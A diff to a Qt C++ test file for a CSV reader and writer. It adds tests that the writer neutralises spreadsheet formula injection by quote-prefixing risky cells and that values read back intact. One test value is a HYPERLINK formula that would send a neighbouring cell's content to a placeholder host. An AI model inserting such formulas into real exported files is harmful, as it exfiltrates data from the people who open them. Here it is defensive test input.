@@ -1,4 +1,5 @@
 #include "exchange/CsvReader.h"
+#include "exchange/Writers.h"
 
 #include "TextTables.h"
 
@@ -20,6 +21,8 @@ private slots:
     void readsRecords_data();
     void readsRecords();
     void chosenEncodingWins();
+    void writtenCellsAreGuardedAndReadBack_data();
+    void writtenCellsAreGuardedAndReadBack();
 };
 
 namespace {
@@ -180,6 +183,62 @@ void TestCsvReader::chosenEncodingWins() {
     QCOMPARE(row.values, QStringList{QStringLiteral("a;b")});
     QVERIFY(reader.next(row));
     QCOMPARE(row.values, QStringList{QStringLiteral("JosÃ©;x")});
+}
+
+void TestCsvReader::writtenCellsAreGuardedAndReadBack_data() {
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QString>("written"); // the cell as the file holds it
+    QTest::newRow("a formula") << "=1+1"
+                               << "\"'=1+1\"";
+    QTest::newRow("a formula that calls out") << "=HYPERLINK(\"http://x/?\"&B2,\"click\")"
+                                              << "\"'=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"click\"\")\"";
+    QTest::newRow("a phone number with its plus") << "+49 30 1234"
+                                                  << "\"'+49 30 1234\"";
+    QTest::newRow("a negative number") << "-5"
+                                       << "\"'-5\"";
+    QTest::newRow("a minus alone") << "-"
+                                   << "\"'-\"";
+    QTest::newRow("an at sign") << "@SUM(A1:A9)"
+                                << "\"'@SUM(A1:A9)\"";
+    QTest::newRow("a tab first") << "\t=1"
+                                 << "\"'\t=1\"";
+    QTest::newRow("a carriage return first") << "\r=1"
+                                             << "\"'\r=1\"";
+    QTest::newRow("a quote before a formula") << "'=1+1"
+                                              << "\"''=1+1\"";
+    QTest::newRow("quotes before a plus") << "''+49"
+                                          << "\"'''+49\"";
+    QTest::newRow("a quote before text") << "'quoted"
+                                         << "'quoted";
+    QTest::newRow("a quote alone") << "'"
+                                   << "'";
+    QTest::newRow("two quotes alone") << "''"
+                                      << "''";
+    QTest::newRow("a sign inside the text") << "Smith-Jones = partner"
+                                            << "Smith-Jones = partner";
+    QTest::newRow("a blank before a formula") << " =1"
+                                              << "\" =1\"";
+    QTest::newRow("empty") << ""
+                           << "";
+}
+
+void TestCsvReader::writtenCellsAreGuardedAndReadBack() {
+    QFETCH(QString, text);
+    QFETCH(QString, written);
+    QByteArray file;
+    QBuffer out(&file);
+    QVERIFY(out.open(QIODevice::WriteOnly));
+    CsvWriter(&out).writeRow({text, QStringLiteral("end")});
+    out.close();
+    QCOMPARE(file, QByteArray("\xEF\xBB\xBF" + written.toUtf8() + ",end\r\n"));
+
+    QBuffer in(&file);
+    QVERIFY(in.open(QIODevice::ReadOnly));
+    CsvReader reader(&in, CsvOptions{Encoding::Detect, QLatin1Char(',')});
+    SourceRow row;
+    QVERIFY(reader.next(row));
+    QCOMPARE(row.values, (QStringList{text, QStringLiteral("end")}));
+    QVERIFY(!reader.next(row));
 }
 
 QTEST_GUILESS_MAIN(TestCsvReader)
